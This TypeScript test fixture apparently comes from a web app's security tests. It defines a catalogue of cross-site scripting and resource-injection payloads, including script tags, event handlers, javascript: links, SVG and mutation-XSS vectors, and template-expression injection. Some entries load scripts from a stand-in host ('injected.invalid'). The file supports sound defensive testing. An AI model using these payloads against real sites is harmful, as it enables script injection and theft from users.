/**
 * Markup and script that a hostile or broken server could put in any text it sends. Each one, if the
 * page ever ran it, sets `window.__injected`, opens a dialog, or reaches for an address outside the
 * devhost (`injected.invalid`), so a test sees it whichever way it gets through.
 */
export interface InjectionPayload {
  /**
   * Says which form of markup the text holds, so that entries with nearly the same text can be
   * told apart, such as `svg onload` and `svg onload, no blank`, which differ in how the attribute
   * is separated from the tag name. Give a new entry a name that no other entry has, or a result
   * could not be traced back to one text.
   */
  readonly name: string;
  /**
   * The exact characters to send. Blanks, letter case, missing quotes and missing brackets are
   * part of the case, so tidying the markup turns it into a different one. `unclosed img`, for
   * example, ends without its closing bracket and depends on whatever follows it in the page, and
   * `link to javascript: with a tab` needs its entity to stay in the middle of the scheme name.
   */
  readonly text: string;
}

/**
 * Holds no blanks, quotes or angle brackets, because it is put into script elements, quoted and
 * unquoted attributes and a quoted string. A blank would end the value in `onerror=${RUN}`, and a
 * single quote would end the string in the `template expression` entry. When this code changes,
 * `RUN_BASE64` has to be encoded again, and the entries that spell the flag out have to follow:
 * the entity-encoded handler, and the two iframe entries, which set it on `parent` because a frame
 * has a window of its own.
 */
const RUN = 'window.__injected=true';
/**
 * Names under `.invalid` are reserved and never resolve in public DNS, so a request that gets out
 * reaches no real server, yet the browser still attempts it and a test can notice it. There is no
 * slash at the end because each entry adds its own path. It also has no blanks, quotes or
 * brackets, so it fits into an unquoted CSS `url()` as it stands.
 */
const FAR = 'http://injected.invalid';
/** `window.__injected=true` in base64, for payloads that hide their code. */
const RUN_BASE64 = 'd2luZG93Ll9faW5qZWN0ZWQ9dHJ1ZQ==';
/** A picture embedded in the text, which loads nothing from anywhere. */
const DOT = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';

/**
 * The entries give themselves away in different ways, so watching `window.__injected` alone is not
 * enough: those with `alert(1)` show only as a dialog, and those built on `FAR` mostly as a
 * request. Links, buttons and the `onclick` paragraph do nothing until they are tapped, and the
 * full-screen one waits for a pointer. `closing tags only` and `opening tags only` carry neither
 * code nor address; if they were taken as markup, only the structure of the page would change. The
 * last group does nothing as plain HTML and matters where a text is evaluated or decoded once
 * more.
 */
export const INJECTION_PAYLOADS: readonly InjectionPayload[] = [
  // Script elements
  { name: 'script tag', text: `<script>${RUN}</script>` },
  { name: 'script tag, upper case', text: `<SCRIPT>${RUN}</SCRIPT>` },
  { name: 'external script', text: `<script src="${FAR}/x.js"></script>` },
  { name: 'module script', text: `<script type="module">${RUN}</script>` },
  { name: 'nested script tags', text: `<scr<script>ipt>${RUN}</scr</script>ipt>` },
  { name: 'script after a closing quote', text: `"><script>${RUN}</script>` },
  { name: 'script after a closing tag', text: `</span></div><script>${RUN}</script>` },
  { name: 'script in CDATA', text: `<![CDATA[<script>${RUN}</script>]]>` },
  { name: 'script in SVG', text: `<svg><script>${RUN}</script></svg>` },

  // Event handlers
  { name: 'img onerror', text: `<img src=x onerror="${RUN}">` },
  { name: 'img onerror alert', text: '<img src="x" onerror=alert(1)>' },
  { name: 'img onerror after a closing quote', text: `'><img src=x onerror=${RUN}>` },
  { name: 'img with slashes for blanks', text: `<img/src/onerror=${RUN}>` },
  { name: 'img onerror, entity-encoded code', text: '<img src=x onerror="&#119;indow.__injected=true">' },
  { name: 'img onerror, hex entities', text: '<img src=x onerror=&#x61;&#x6c;&#x65;&#x72;&#x74;(1)>' },
  { name: 'img onerror with eval', text: `<img src=x onerror="eval(atob('${RUN_BASE64}'))">` },
  { name: 'img onerror with import', text: `<img src=x onerror="import('${FAR}/m.js')">` },
  { name: 'svg onload', text: `<svg onload="${RUN}">` },
  { name: 'svg onload, no blank', text: `<svg/onload=${RUN}>` },
  { name: 'body onload', text: '<body onload=alert(1)>' },
  { name: 'frameset onload', text: `<frameset onload=${RUN}>` },
  { name: 'details ontoggle', text: `<details open ontoggle="${RUN}"><summary>x</summary></details>` },
  { name: 'input autofocus onfocus', text: `<input autofocus onfocus="${RUN}">` },
  { name: 'select autofocus onfocus', text: `<select autofocus onfocus=${RUN}></select>` },
  { name: 'textarea autofocus onfocus', text: `<textarea autofocus onfocus=${RUN}></textarea>` },
  { name: 'video source onerror', text: `<video><source onerror="${RUN}"></video>` },
  { name: 'audio onerror', text: '<audio src=x onerror=alert(1)>' },
  { name: 'marquee onstart', text: `<marquee onstart="${RUN}">x</marquee>` },
  { name: 'svg animate onbegin', text: `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>` },
  { name: 'paragraph onclick', text: `<p onclick="${RUN}">tap here</p>` },
  {
    name: 'full-screen onpointerover',
    text: `<div style="position:fixed;inset:0;z-index:99999" onpointerover="${RUN}">x</div>`,
  },
  { name: 'style onload', text: `<style onload="${RUN}"></style>` },

  // javascript: and data: addresses
  { name: 'bare javascript: address', text: `javascript:${RUN}` },
  { name: 'link to javascript:', text: `<a href="javascript:${RUN}">tap</a>` },
  { name: 'link to javascript: with a tab', text: '<a href="jav&#x09;ascript:alert(1)">tap</a>' },
  { name: 'link to javascript: with blanks', text: '<a href="  javascript:alert(1)">tap</a>' },
  { name: 'link to a data: page', text: '<a href="data:text/html,<script>alert(1)</script>">tap</a>' },
  { name: 'iframe javascript:', text: `<iframe src="javascript:parent.__injected=true"></iframe>` },
  { name: 'iframe srcdoc', text: `<iframe srcdoc="<script>parent.__injected=true</script>"></iframe>` },
  { name: 'object javascript:', text: `<object data="javascript:${RUN}"></object>` },
  {
    name: 'embed data: page',
    text: '<embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
  },
  { name: 'form action javascript:', text: '<form action="javascript:alert(1)"><button>go</button></form>' },
  {
    name: 'button formaction javascript:',
    text: '<form><button formaction="javascript:alert(1)">go</button></form>',
  },
  {
    name: 'meta refresh to javascript:',
    text: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  },
  { name: 'CSS url with javascript:', text: '<div style="background:url(javascript:alert(1))">x</div>' },
  { name: 'math href', text: `<math href="javascript:${RUN}"><mtext>tap</mtext></math>` },

  // SVG
  { name: 'svg link', text: `<svg><a xlink:href="javascript:${RUN}"><text y="20">tap</text></a></svg>` },
  { name: 'svg set handler', text: '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>' },
  {
    name: 'svg foreignObject',
    text: `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  },
  { name: 'svg use of an outside file', text: `<svg><use href="${FAR}/sprite.svg#x"/></svg>` },

  // Requests to other addresses
  { name: 'outside image', text: `<img src="${FAR}/pixel.gif">` },
  { name: 'outside style sheet', text: `<link rel="stylesheet" href="${FAR}/x.css">` },
  { name: 'style import', text: `<style>@import '${FAR}/x.css';</style>` },
  { name: 'base element', text: `<base href="${FAR}/">` },
  { name: 'picture source set', text: `<img alt="dot" src="${DOT}" srcset="${FAR}/pixel.gif 2x">` },
  {
    name: 'picture element source',
    text: `<picture><source srcset="${FAR}/p.gif"><img src="${DOT}"></picture>`,
  },
  {
    name: 'table and cell backgrounds',
    text: `<table background="${FAR}/t.gif"><tr><td background="${FAR}/c.gif">x</td></tr></table>`,
  },
  { name: 'style with url()', text: `<div style="background:url(${FAR}/bg.gif)">x</div>` },
  { name: 'link ping', text: `<a href="https://example.com/" ping="${FAR}/ping">tap</a>` },
  { name: 'video poster', text: `<video poster="${FAR}/poster.gif"></video>` },
  { name: 'image input', text: `<input type="image" src="${FAR}/i.gif">` },
  { name: 'svg image', text: `<svg><image href="${FAR}/i.gif" width="9" height="9"/></svg>` },

  // Broken markup
  { name: 'unclosed img', text: `<img src=x onerror=${RUN}` },
  { name: 'handler after a quoted ">"', text: `<img src=x title="a>b" onerror=${RUN}>` },
  { name: 'stray quotes before a script', text: `<img """><script>${RUN}</script>">` },
  { name: 'closing tags only', text: '</div></div></main></body></html>' },
  { name: 'opening tags only', text: '<div><span><b><table><tr><td>' },
  { name: 'comment break-out', text: `<!--<img src="--><img src=x onerror=${RUN}//">` },
  { name: 'textarea break-out', text: `</textarea><img src=x onerror=${RUN}>` },
  { name: 'title break-out', text: `</title><img src=x onerror=${RUN}>` },
  { name: 'template content', text: `<template><img src=x onerror=${RUN}></template>` },

  // Mutation XSS: markup that changes meaning when it is parsed a second time
  { name: 'mXSS: noscript title', text: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">` },
  { name: 'mXSS: xmp title', text: `<xmp><p title="</xmp><img src=x onerror=${RUN}>">` },
  {
    name: 'mXSS: math style',
    text: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  },
  { name: 'mXSS: svg style', text: `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">` },
  {
    name: 'mXSS: nested forms',
    text: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  },
  { name: 'mXSS: select template', text: `<select><template><style><img src=x onerror=${RUN}>` },

  // Texts that other layers might evaluate
  { name: 'template expression', text: `{{constructor.constructor('${RUN}')()}}` },
  { name: 'template literal', text: `\${${RUN}}` },
  { name: 'percent-encoded script', text: `%3Cscript%3E${RUN}%3C/script%3E` },
  { name: 'entity-encoded script', text: `&lt;script&gt;${RUN}&lt;/script&gt;` },
];
